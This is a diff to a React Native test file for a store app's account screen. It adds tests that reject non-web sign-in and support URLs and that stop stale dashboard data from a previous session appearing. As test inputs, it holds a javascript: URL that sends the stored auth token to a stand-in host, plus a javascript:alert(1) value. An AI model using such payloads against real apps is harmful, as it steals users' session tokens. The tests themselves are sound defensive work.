@@ -1,5 +1,5 @@
 import { act, fireEvent, render, screen, within } from '@testing-library/react-native';
-import { StyleSheet } from 'react-native';
+import { Linking, StyleSheet } from 'react-native';
 
 import { ruvoTheme } from '@/core/app_theme';
 import { decodeJson, type JsonObject } from '@/core/json';
@@ -8,21 +8,24 @@ import { StoreBaseUrl } from '@/config';
 import { closePagesAboveShell } from '@/navigation/pages';
 import { AppNavigation } from '@/services/app_navigation';
 import { AppUser, AuthStore } from '@/services/auth_store';
+import { openInBrowser, openMail } from '@/services/launcher';
 import { MessageBar } from '@/services/message_bar';
 import { ApiError } from '@/services/ruvo_api';
 import { AppRoots } from '@/platform/app_roots';
 
-import { openInBrowser, openWithDefault } from './account_launcher';
 import { AccountScreen, type AccountApi } from './account_screen';
 
 jest.mock('@/navigation/pages', () => ({
   closePage: jest.fn(),
   closePagesAboveShell: jest.fn(),
 }));
-jest.mock('./account_launcher', () => ({
-  openInBrowser: jest.fn(async () => true),
-  openWithDefault: jest.fn(),
-}));
+// The real launcher, watched: what the screen hands it, and what the platform is then asked.
+jest.mock('@/services/launcher', () => {
+  const actual = jest.requireActual('@/services/launcher');
+  return { openInBrowser: jest.fn(actual.openInBrowser), openMail: jest.fn(actual.openMail) };
+});
+const openURL = jest.spyOn(Linking, 'openURL');
+
 const json = (text: string) => decodeJson(text) as JsonObject;
 const user = (fields: object) => AppUser.fromJson(json(JSON.stringify(fields)));
 const shopper = user({ username: 'sara', email: 'sara@ruvo.test', display_name: 'سارة' });
@@ -301,6 +304,21 @@ describe('Google sign-in', () => {
     expect(disabled('account-google')).toBe(false);
   });
 
+  it('refuses a sign-in page that is not a web address, and opens nothing', async () => {
+    const api = fakeApi({
+      googleStart: jest.fn(async () => ({
+        state: 's',
+        url: 'javascript:fetch("//x.test/?t="+localStorage.ruvo_auth_token)',
+      })),
+    });
+    show(api);
+    press('account-google');
+    await settle();
+    expect(screen.getByTestId('account-error')).toHaveTextContent('تعذر فتح Google');
+    expect(openURL).not.toHaveBeenCalled();
+    expect(api.googleStatus).not.toHaveBeenCalled();
+  });
+
   it('a completion after the page is closed signs in silently', async () => {
     jest.useFakeTimers();
     const status = deferred<AppUser | null>();
@@ -367,6 +385,49 @@ describe('dashboard', () => {
     expect(screen.getByTestId('account-input-login')).toBeTruthy();
     expect(screen.queryByTestId('account-dashboard')).toBeNull();
   });
+
+  it.each([
+    ['before', ['old', 'new']],
+    ['after', ['new', 'old']],
+  ])(
+    'a dashboard answer of the previous session arriving %s the new one never shows',
+    async (_order, arrival) => {
+      signIn();
+      const answers = { old: deferred<JsonObject>(), new: deferred<JsonObject>() };
+      const requests = [answers.old, answers.new];
+      const api = fakeApi({
+        accountDashboard: jest.fn(() => requests.shift()!.promise),
+        login: jest.fn(async () => {
+          signIn(user({ username: 'layla', display_name: 'ليلى' }));
+          return shopper;
+        }),
+      });
+      show(api);
+      await settle();
+      press('account-sign-out');
+      await settle();
+      type('login', 'layla');
+      type('password', 'secret');
+      press('account-submit');
+      await settle();
+      expect(api.accountDashboard).toHaveBeenCalledTimes(2);
+
+      const bodies = {
+        old: '{"wallet": {"balance": 900}, "orders_count": 7, "billing": {"city": "جدة"}}',
+        new: '{"wallet": {"balance": 5}, "orders_count": 1, "billing": {"city": "الرياض"}}',
+      };
+      for (const which of arrival as ('old' | 'new')[]) {
+        answers[which].resolve(json(bodies[which]));
+        await settle();
+        expect(screen.getByTestId('stat-wallet-value')).not.toHaveTextContent('900.00 ر.س');
+      }
+      expect(screen.getByTestId('stat-wallet-value')).toHaveTextContent('5.00 ر.س');
+      expect(screen.getByTestId('stat-orders-value')).toHaveTextContent('1');
+      press('tile-addresses');
+      await settle();
+      expect(screen.getByTestId('address-billing-city').props.value).toBe('الرياض');
+    },
+  );
 
   it('orders fall back to the recent orders when the request fails', async () => {
     signIn();
@@ -494,6 +555,7 @@ describe('sheets', () => {
     ['no website', '{"email": "help@ruvo.test"}', true, StoreBaseUrl],
     ['an empty website', '{"email": "", "website": ""}', false, ''],
     ['its own website', '{"website": "https://ruvo.test"}', false, 'https://ruvo.test'],
+    ['a script for a website', '{"website": "javascript:alert(1)"}', false, 'javascript:alert(1)'],
   ])('support when %s', async (_name, answer, hasEmail, website) => {
     await showDashboard({
       accountSupport: jest.fn(async () =>
@@ -505,10 +567,18 @@ describe('sheets', () => {
     expect(screen.queryByTestId('support-email') !== null).toBe(hasEmail);
     if (hasEmail) {
       press('support-email');
-      expect(openWithDefault).toHaveBeenCalledWith('mailto:help@ruvo.test');
+      expect(openMail).toHaveBeenCalledWith('mailto:help@ruvo.test');
     }
     press('support-website');
     expect(openInBrowser).toHaveBeenCalledWith(website);
+    await settle();
+    // Only a web address with a host reaches the platform.
+    const opened = /^https?:\/\/[^/]/.test(website);
+    expect(
+      openURL.mock.calls.map(([url]) => url).filter((url) => !url.startsWith('mailto:')),
+    ).toEqual(opened ? [new URL(website).href] : []);
+    // The sheet stays open, with no message either way.
+    expect(screen.getByText('خدمة عملاء روفو ستور')).toBeTruthy();
   });
 });
 
